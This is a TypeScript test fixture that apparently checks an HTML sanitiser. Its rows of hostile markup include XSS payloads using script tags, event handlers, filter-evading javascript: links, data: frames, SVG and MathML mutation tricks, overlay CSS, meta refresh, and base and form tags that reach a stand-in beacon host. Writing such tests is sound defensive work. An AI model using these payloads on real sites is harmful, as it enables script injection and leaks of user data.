/** Hostile HTML, one row per mechanism: each tries to run `__pwn`, set `window.__pwned`, navigate or reach the beacon host. */

/** A host no payload may reach: the journeys count every request to it. */
export const BEACON = 'http://beacon.test';

/**
 * One case for a journey to show and probe. `text` has to occur in what `html` renders: it proves
 * that the harmless content survives, so a cleaner that simply drops the whole fragment fails the
 * row too. In the rows below `click` repeats `text`, and `opens` has a meaning only beside a
 * `click`.
 */
export interface HostileRow {
  name: string;
  /**
   * Markup as a server would send it, left unbalanced where the mechanism depends on that. Each
   * `__pwn` call passes a label of its own, such as 'onerror' or 'svg-link', so a call tells which
   * payload ran; keep labels distinct when adding one. Payloads that load from the beacon need a
   * template literal, since in plain quotes `${BEACON}` would stay literal text.
   */
  html: string;
  /** Plain text of the row that must stay visible. */
  text: string;
  /** Clicked once the row shows: links and buttons act only when used. */
  click?: string;
  /** The address the click opens outside the app, as a link in server HTML does. */
  opens?: string;
}

/**
 * Some payloads act on their own and others need the click. `x:y` is an address no image loads
 * from, so `onerror` fires at once. In the spelled-out link `&#x09;` is a tab and `&colon;` a
 * colon; browsers drop the tab and ignore case, so it still reads as `javascript:`. The CSS row's
 * `text` stays visible only if `body{visibility:hidden}` takes no effect. With `base` in force,
 * `pic.png` would be fetched from the beacon host without a click. The plain link is the
 * counterpart: it must keep working and open `/offer-page`.
 */
export const HOSTILE_ROWS: HostileRow[] = [
  {
    name: 'script elements',
    html: `<p>满100减20</p><script>__pwn('script')</script><script src="${BEACON}/s.js"></script>`,
    text: '满100减20',
  },
  {
    name: 'event-handler attributes',
    html: '<img src="x:y" onerror="__pwn(\'onerror\')"><b onclick="__pwn(\'onclick\')" onmouseover="__pwn(\'hover\')">限时特惠</b>'
      + '<details open ontoggle="__pwn(\'toggle\')"><summary>详情</summary></details>',
    text: '限时特惠',
    click: '限时特惠',
  },
  {
    name: 'javascript: links, spelled to slip past a filter',
    html: '<a href="javascript:__pwn(\'href\')">点此查看</a> <a href=" JaVa&#x09;ScRiPt&colon;window.__pwned=1">再看</a>',
    text: '点此查看',
    click: '点此查看',
  },
  {
    name: 'data: URLs and documents in links, frames and objects',
    html: '<a href="data:text/html,<script>__pwn(\'data-link\')</script>">打开</a>'
      + '<iframe src="data:text/html,<script>__pwn(\'data-frame\')</script>"></iframe>'
      + '<iframe srcdoc="<script>__pwn(\'srcdoc\')</script>"></iframe>'
      + `<iframe src="${BEACON}/frame"></iframe><object data="data:text/html,<script>__pwn('object')</script>"></object>`
      + `<embed src="${BEACON}/embed">`,
    text: '打开',
    click: '打开',
  },
  {
    name: 'forms with script and outside actions',
    html: '<form action="javascript:__pwn(\'form\')"><button>提交</button></form>'
      + `<form action="${BEACON}/form" method="post"><input name="pwd" value="x"><button formaction="javascript:__pwn('formaction')">确认</button></form>`,
    text: '提交',
    click: '提交',
  },
  {
    name: 'SVG: load handler, script link, animated href, foreign object',
    html: '<svg onload="__pwn(\'svg\')"><a href="javascript:__pwn(\'svg-link\')"><text x="10" y="20">矢量</text></a>'
      + '<animate attributeName="href" values="javascript:__pwn(\'animate\')"/>'
      + '<foreignObject><img src="x:y" onerror="__pwn(\'foreign\')"></foreignObject></svg><p>图示说明</p>',
    text: '图示说明',
  },
  {
    name: 'MathML: namespace confusion and action links',
    html: '<math><mtext><table><mglyph><style><img src="x:y" onerror="__pwn(\'math-style\')"></style></mglyph></table></mtext>'
      + '<maction actiontype="statusline" href="javascript:__pwn(\'maction\')">公式</maction></math><p>算式说明</p>',
    text: '算式说明',
  },
  {
    name: 'mutation-XSS shapes that change when parsed again',
    html: '<noscript><p title="</noscript><img src=x onerror=__pwn(\'noscript\')>"></noscript><p>使用说明</p>'
      + '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__pwn(\'nesting\')>'
      + '<svg></p><style><a id="</style><img src=1 onerror=__pwn(\'svg-style\')>">',
    text: '使用说明',
  },
  {
    name: 'CSS that overlays or hides the page',
    html: '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">全屏覆盖</div>'
      + `<style>body{visibility:hidden}</style><link rel="stylesheet" href="${BEACON}/x.css">`,
    text: '全屏覆盖',
  },
  {
    name: 'meta refresh',
    html: `<meta http-equiv="refresh" content="0;url=${BEACON}/meta"><p>即将跳转</p>`,
    text: '即将跳转',
  },
  {
    name: 'a plain link into the app\'s own site',
    html: '<p>活动详情见<a href="offer-page">活动页</a></p>',
    text: '活动页',
    click: '活动页',
    opens: '/offer-page',
  },
  {
    name: 'base href',
    html: `<base href="${BEACON}/"><a href="page">相对链接</a><img src="pic.png" alt="">`,
    text: '相对链接',
  },
];
